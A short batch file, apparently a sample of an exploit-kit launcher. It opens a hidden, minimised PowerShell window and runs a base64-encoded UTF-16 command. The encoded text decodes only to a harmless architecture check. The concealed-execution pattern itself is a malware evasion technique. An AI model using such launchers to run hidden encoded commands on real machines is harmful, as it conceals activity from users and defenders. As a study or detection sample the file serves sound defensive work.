@echo off
rem The launcher a common exploit kit writes: a hidden PowerShell window
rem running base64 of UTF-16 text behind the shortest switch.
%COMSPEC% /b /c start /b /min powershell.exe -nop -w hidden -e aQBmACgAWwBJAG4AdABQAHQAcgBdADoAOgBTAGkAegBlACAALQBlAHEAIAA0ACkAewAkAGIAPQAnAHAAbwB3AGUAcgBzAGgAZQBsAGwALgBlAHgAZQAnAH0A
